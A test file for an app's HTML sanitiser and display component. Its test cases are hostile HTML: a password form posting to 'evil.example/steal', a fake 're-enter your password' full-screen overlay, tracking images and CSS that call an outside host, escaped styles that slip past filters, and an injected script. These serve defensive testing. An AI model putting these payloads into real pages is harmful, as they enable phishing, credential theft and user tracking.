// @vitest-environment jsdom
// The sanitiser needs a standard DOM: happy-dom answers the base nodeName getter with "", on which
// DOMPurify drops every element.
import { mount } from '@vue/test-utils'
import { afterEach, describe, expect, test, vi } from 'vitest'
import HtmlView from './HtmlView.vue'
import { sanitizeHtml } from './sanitize'

/** The app server's host (it has a mutual-TLS record): its addresses load through the shell. */
const API = 'https://api.example'
vi.mock('./net', () => ({
  hasMtlsRecord: (host: string) => host === 'api.example',
  remoteUrl: (url: string) => `/__native/remote?u=${encodeURIComponent(url)}`,
}))
const throughShell = (url: string) => `/__native/remote?u=${encodeURIComponent(url)}`

const EVIL = 'https://evil.example'
/** An inline picture, as a letter may hold one. */
const INLINE = 'data:image/png;base64,iVBORw0KGgo='
const NEW_TAB = 'target="_blank" rel="noopener noreferrer"'

/** HTML as the browser writes it back (tag names in lower case, attributes quoted). */
function normalise(html: string): string {
  const box = document.createElement('div')
  box.innerHTML = html
  return box.innerHTML
}

describe('what of server HTML is shown', () => {
  test.each([
    // form controls: their words stay, nothing that sends
    ['a form without an action, with a button', '<form><p>密码</p><button>确定</button></form>', '<p>密码</p>确定'],
    [
      'a form with an action, a password field and a submit button',
      `<form action="${EVIL}/steal" method="post"><input type="password" name="p"><button type="submit">确定</button></form>`,
      '确定',
    ],
    ['a button with formaction and form', `<button formaction="${EVIL}/" form="f" type="submit">去</button>`, '去'],
    [
      'a select with its options, a data list and a text area',
      '<select name="s"><optgroup label="g"><option>甲</option></optgroup></select><datalist><option value="乙"></option></datalist><textarea>丙</textarea>',
      '甲丙',
    ],
    [
      'a form nested deep in a table, its button in a block',
      `<div><table><tbody><tr><td><FORM ACTION="${EVIL}/"><div><BUTTON FORMACTION="${EVIL}/">深</BUTTON></div></FORM></td></tr></tbody></table></div>`,
      '<div><table><tbody><tr><td><div>深</div></td></tr></tbody></table></div>',
    ],
    [
      'an SVG foreignObject holding a form',
      `<svg><foreignObject width="300" height="99"><form action="${EVIL}/"><input name="p"><button>确定</button></form></foreignObject></svg>`,
      '<svg></svg>',
    ],
    ['a label naming a control of the page', '<label for="submit">标签</label>', '<label>标签</label>'],
    // links of other kinds than an HTML one lose their address
    [
      'an SVG <a xlink:href>',
      `<svg><a xlink:href="${EVIL}/"><text>点</text></a></svg>`,
      '<svg><a><text>点</text></a></svg>',
    ],
    [
      'an SVG <A HREF TARGET=_top> in upper case, a shape inside',
      `<SVG><A HREF="${EVIL}/" TARGET="_top"><RECT WIDTH="9" HEIGHT="9"></RECT></A></SVG>`,
      '<svg><a><rect width="9" height="9"></rect></a></svg>',
    ],
    ['a MathML element with an href', `<math href="${EVIL}/"><mi>x</mi></math>`, '<math><mi>x</mi></math>'],
    [
      'an image map: the picture stays, the map and its areas go',
      `<img src="${INLINE}" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="${EVIL}/"></map>`,
      `<img src="${INLINE}">`,
    ],
    // what sets the page's address base or moves it
    ['a <base href>', `<base href="${EVIL}/"><p>a</p>`, '<p>a</p>'],
    [
      'a <meta http-equiv=refresh>, also in upper case',
      `<meta http-equiv="refresh" content="0;url=${EVIL}/"><META HTTP-EQUIV="REFRESH" CONTENT="1"><p>a</p>`,
      '<p>a</p>',
    ],
    ['a stylesheet link', `<link rel="stylesheet" href="${EVIL}/a.css"><p>a</p>`, '<p>a</p>'],
    // HTML links: http(s) only, always a new tab
    [
      'an https link with target=_top',
      '<a href="https://h.example/x" target="_top">去</a>',
      `<a href="https://h.example/x" ${NEW_TAB}>去</a>`,
    ],
    [
      'an upper-case link asking for its opener',
      '<A HREF=" HTTP://H.EXAMPLE/X " TARGET="_parent" REL="opener">去</A>',
      `<a href="http://h.example/X" ${NEW_TAB}>去</a>`,
    ],
    [
      'links to the app’s own pages, a path, another scheme, no scheme',
      '<a href="#/pages/my/mine" target="_self">a</a><a href="/x">b</a><a href="//evil.example/">c</a><a href="mailto:a@b.example">d</a><a href="data:text/html,x">e</a>',
      '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a>',
    ],
    [
      'a dialog shown open and a popover',
      '<dialog open>对话</dialog><div popover="manual">浮层</div>',
      '对话<div>浮层</div>',
    ],
    // styles that would lift content out of the box
    [
      'a full-screen fixed overlay: its own look stays, in the flow',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已过期，请重新输入密码</div>',
      '<div style="width:100vw;height:100vh;background:#fff">登录已过期，请重新输入密码</div>',
    ],
    [
      'the overlay in upper case, with inset',
      '<DIV STYLE="POSITION:FIXED; INSET:0; Z-INDEX:9; COLOR:RED">x</DIV>',
      '<div style=" COLOR:RED">x</div>',
    ],
    [
      'positions written with escapes and comments',
      '<div style="p\\6f sition:fixed;po\\sition/**/:absolute;/*a*/color:red">x</div>',
      '<div style="/*a*/color:red">x</div>',
    ],
    [
      'absolute and sticky positions with their offsets',
      '<span style="position:absolute;right:-999px">a</span><div style="position:sticky;top:0">s</div>',
      '<span>a</span><div>s</div>',
    ],
    [
      'transforms of every kind',
      '<p style="transform:translate(0,-500px);translate:0 -500px;rotate:1deg;scale:9;-webkit-transform:scale(9);offset-path:path(\'M0 0\');color:red">t</p>',
      '<p style="color:red">t</p>',
    ],
    ['a position through a variable', '<p style="--p:fixed;position:var(--p)">t</p>', '<p style="--p:fixed">t</p>'],
    [
      'a ";" inside a string, which ends no declaration',
      '<p style="font-family:\'a;position:fixed\';color:red">t</p>',
      '<p style="font-family:\'a;position:fixed\';color:red">t</p>',
    ],
    [
      'a lifting style nested in an SVG link',
      '<svg><a xlink:href="#x"><text style="position:fixed">t</text></a></svg>',
      '<svg><a><text>t</text></a></svg>',
    ],
    ['a <style> block with position:fixed', '<style>.page-frame{position:fixed;inset:0}</style><p>a</p>', '<p>a</p>'],
    [
      'a <style> block inside an SVG',
      '<svg><style>*{position:fixed}</style><rect></rect></svg>',
      '<svg><rect></rect></svg>',
    ],
  ])('%s', async (_name, html, want) => {
    expect(await sanitizeHtml(html)).toBe(normalise(want))
  })
})

describe('what a user’s text (a thank-you letter) may load: nothing from another host, no frame', () => {
  test.each([
    [
      'an https frame drawing a sign-in form, sandboxed as the letter asks',
      `<p>谢谢</p><iframe src="${EVIL}/signin" sandbox="allow-scripts allow-same-origin allow-forms" allowfullscreen></iframe>`,
      '<p>谢谢</p>',
    ],
    [
      'frames of every other kind',
      `<iframe srcdoc="<form></form>"></iframe><frameset><frame src="${EVIL}/"></frameset><object data="${EVIL}/o"></object><embed src="${EVIL}/e"><portal src="${EVIL}/"></portal>字`,
      '字',
    ],
    [
      'pictures of another host over https and http: their alt text stays',
      `<p><img src="${EVIL}/who.png?reader=1" alt="照片"><IMG SRC="http://evil.example/t.gif" ALT="图"><img src="${EVIL}/x.png"></p>`,
      '<p>照片图</p>',
    ],
    [
      'a picture of the app server loads through the shell, an inline one stays',
      `<img src="${API}/profile/a.png" alt="a"><img src="${INLINE}">`,
      `<img src="${throughShell(`${API}/profile/a.png`)}" alt="a"><img src="${INLINE}">`,
    ],
    [
      'a video with a poster, a video’s source and track, a sound: all of another host',
      `<video src="${EVIL}/v.mp4" poster="${EVIL}/p.png" autoplay></video><video><source src="${EVIL}/s.mp4"><track src="${EVIL}/t.vtt"></video><audio src="http://evil.example/a.mp3" autoplay></audio>字`,
      '字',
    ],
    [
      'a video of the app server keeps it, through the shell; its poster of another host goes',
      `<video controls poster="${EVIL}/p.png"><source src="${API}/v.mp4"><source src="${EVIL}/v.mp4"></video>`,
      `<video controls=""><source src="${throughShell(`${API}/v.mp4`)}"></video>`,
    ],
    [
      'a picture element: its sources go, its picture is judged as one',
      `<picture><source srcset="${EVIL}/a.png"><img src="${EVIL}/b.png" alt="图"></picture>`,
      '<picture>图</picture>',
    ],
    [
      'backgrounds in a style: url(), escaped, image-set(), a variable, the rest of the style stays',
      `<p style="background-image:url(${EVIL}/t.png);color:red">a</p><p style="background:\\75rl(&quot;${EVIL}/b.png&quot;)">b</p><p style="list-style-image:-webkit-image-set('${EVIL}/c.png' 1x)">c</p><p style="--s:'${EVIL}/d.png';content:image-set(var(--s))">d</p>`,
      `<p style="color:red">a</p><p>b</p><p>c</p><p style="--s:'${EVIL}/d.png'">d</p>`,
    ],
    [
      'a url() hidden from a reading that ignores comments, and one in a custom property',
      `<p style="background:'/*' url(${EVIL}/x.png) '*/'">a</p><p style="--u:url(${EVIL}/x.png);background:var(--u)">b</p>`,
      '<p>a</p><p style="background:var(--u)">b</p>',
    ],
    [
      'a style’s inline picture and a part of the text stay',
      `<p style="background:url(${INLINE}) no-repeat;color:red">a</p>`,
      `<p style="background:url(${INLINE}) no-repeat;color:red">a</p>`,
    ],
    [
      'SVG pictures and references of another host; those within the text stay',
      `<svg><image href="${EVIL}/i.png"></image><image href="#i"></image><image xlink:href="${INLINE}"></image><use href="${EVIL}/u.svg#x"></use><filter id="f"><feImage href="${EVIL}/f.png"></feImage></filter><pattern href="${EVIL}/p.svg#p"></pattern><rect fill="url(${EVIL}/g.svg#g)" filter="url(#f)" style="fill:url(${EVIL}/h.svg#h)"></rect></svg>`,
      `<svg><image xlink:href="${INLINE}"></image><filter id="f"></filter><pattern></pattern><rect filter="url(#f)"></rect></svg>`,
    ],
    [
      'backgrounds and sources of other elements',
      `<table background="${EVIL}/t.png"><tbody><tr><td background="http://evil.example/d.png">格</td></tr></tbody></table><math><mglyph src="${EVIL}/m.png"></mglyph></math>`,
      '<table><tbody><tr><td>格</td></tr></tbody></table><math><mglyph></mglyph></math>',
    ],
    [
      'a link stays: it loads nothing until it is tapped, and then in a tab of its own',
      `<a href="${EVIL}/page">看</a>`,
      `<a href="${EVIL}/page" ${NEW_TAB}>看</a>`,
    ],
  ])('%s', async (_name, html, want) => {
    expect(await sanitizeHtml(html)).toBe(normalise(want))
    expect(await sanitizeHtml(html, { author: 'user' })).toBe(normalise(want))
  })

  test('cut for a letter card, a picture of another host counts as its alt text', async () => {
    expect(await sanitizeHtml(`一<img src="${EVIL}/a.png" alt="二三">四`, { upTo: 2 })).toBe('一二…')
  })
})

describe('what a server’s text (a product’s) may load', () => {
  test.each([
    [
      'an https frame runs sandboxed, another frame goes',
      `<iframe src="https://player.example/e/1" sandbox="allow-top-navigation allow-forms" allowfullscreen></iframe><iframe src="http://player.example/e/2"></iframe>`,
      '<iframe src="https://player.example/e/1" sandbox="allow-scripts allow-same-origin allow-presentation" allowfullscreen=""></iframe>',
    ],
    [
      'pictures of any http(s) host stay, the app server’s through the shell, others go',
      `<img src="https://h.example/a.png"><img src="${API}/b.png"><img src="ftp://h.example/c.png" alt="c">`,
      `<img src="https://h.example/a.png"><img src="${throughShell(`${API}/b.png`)}">`,
    ],
  ])('%s', async (_name, html, want) => {
    expect(await sanitizeHtml(html, { author: 'server' })).toBe(normalise(want))
  })
})

describe('a style is read as CSS reads it, and the browser’s reading has the last word', () => {
  test.each([
    // a string ends at a line's end, whatever ends the line: what follows is a declaration
    [
      'a carriage return ends a string',
      `<p style="color:'x&#13;;position:fixed">t</p>`,
      `<p style="color:'x&#13;">t</p>`,
    ],
    [
      'a form feed ends a string',
      `<p style="color:'x&#12;;z-index:9;color:red">t</p>`,
      `<p style="color:'x&#12;;color:red">t</p>`,
    ],
    [
      'an escaped CR LF continues a string as one line break',
      `<p style="font-family:'a\\&#13;&#10;;position:fixed';color:red">t</p>`,
      `<p style="font-family:'a\\&#13;&#10;;position:fixed';color:red">t</p>`,
    ],
    // the sanitiser's own reading takes the quote for a string; CSS reads a bad url up to its ")",
    // so only the browser's reading finds the position after it
    ['a position after a bad url', `<p style="background:url(#a'b);position:fixed">t</p>`, '<p>t</p>'],
  ])('%s', async (_name, html, want) => {
    expect(await sanitizeHtml(html)).toBe(normalise(want))
  })
})

describe('an element with an is attribute', () => {
  test.each([
    ['a paragraph', '<p is="x">谢谢您的资助</p>', '<p>谢谢您的资助</p>'],
    ['nested, with markup inside', '<div IS="a-b"><b is="c-d">谢谢</b>您</div>', '<div><b>谢谢</b>您</div>'],
  ])('%s keeps its content and loses the attribute', async (_name, html, want) => {
    expect(await sanitizeHtml(html)).toBe(normalise(want))
  })
})

describe('only the start of a text, for a line', () => {
  const PICTURE = INLINE
  test.each([
    ['a text that fits is kept whole', '<p>感谢<b>您</b></p>', 3, '<p>感谢<b>您</b></p>'],
    [
      'cut inside markup, what follows it goes, its markup closes',
      '<p>一二三<strong>四五六</strong>七八</p><p>九十</p>',
      5,
      '<p>一二三<strong>四五…</strong></p>',
    ],
    ['a block after the cut goes whole', '<p>一二</p><p>三四</p><p>五</p>', 3, '<p>一二</p><p>三…</p>'],
    ['letters and spaces count a quarter, a run of spaces once', 'ab   cd ef', 1, 'ab   c…'],
    ['white space before the text is not counted', '<p>\n   一二</p>', 2, '<p>\n   一二</p>'],
    ['an ideographic space is as wide as a character, and not one of a run', '一\u3000\u3000二', 2, '一\u3000…'],
    ['characters beyond the basic plane are never split', '𠀀𠀁𠀂', 2, '𠀀𠀁…'],
    ['a picture counts as a character', `一<img src="${PICTURE}">二`, 2, `一<img src="${PICTURE}">…`],
    ['a picture past the cut goes', `一二<img src="${PICTURE}">三`, 2, '一二…'],
    [
      'an SVG counts as a whole, not its words',
      '<svg width="20"><text>很长的一段图中文字</text></svg>二三',
      2,
      '<svg width="20"><text>很长的一段图中文字</text></svg>二…',
    ],
    // the cut comes after the sanitiser: nothing it takes out is counted or comes back
    ['a script before the cut', '<script>alert(1)</script>一二三', 2, '一二…'],
  ])('%s', async (_name, html, ems, want) => {
    expect(await sanitizeHtml(html, { upTo: ems })).toBe(normalise(want))
  })
})

describe('a tap in the display', () => {
  let unmount = () => undefined as void
  afterEach(() => unmount())

  /** The display holding `html` as it stands (as if the sanitiser had let it through). */
  async function display(html: string): Promise<HTMLElement> {
    const wrapper = mount(HtmlView, { props: { html: '<p>x</p>' }, attachTo: document.body })
    unmount = () => wrapper.unmount()
    const box = wrapper.find('.html-view').element as HTMLElement
    await expect.poll(() => box.innerHTML).not.toBe('')
    box.innerHTML = html
    return box
  }

  test.each([
    ['a link kept to open a new tab', `<a href="https://h.example/" ${NEW_TAB}><b>去</b></a>`, 'b', false],
    ['plain words', '<p><b>字</b></p>', 'b', false],
    ['a link to the app’s own page', '<a href="#/pages/my/mine">去</a>', 'a', true],
    ['an https link that opens in the top window', '<a href="https://h.example/" target="_top">去</a>', 'a', true],
    ['a submit button', '<form><button>确定</button></form>', 'button', true],
    ['words inside a form', '<form><p>字</p></form>', 'p', true],
    ['an SVG link', '<svg><a href="https://h.example/"><text>点</text></a></svg>', 'text', true],
    ['an image map’s area', '<map name="m"><area href="https://h.example/"></map>', 'area', true],
    ['a label of a control of the page', '<label for="submit">标签</label>', 'label', true],
  ])('on %s: the default course is prevented: %s', async (_name, html, selector, prevented) => {
    const box = await display(html)
    let seen: boolean | undefined
    // the tap still reaches what holds the display (a card opens its letter); nothing is followed here
    const around = (event: Event) => {
      seen = event.defaultPrevented
      event.preventDefault()
    }
    document.addEventListener('click', around)
    try {
      box.querySelector(selector)?.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))
    } finally {
      document.removeEventListener('click', around)
    }
    expect(seen).toBe(prevented)
  })
})
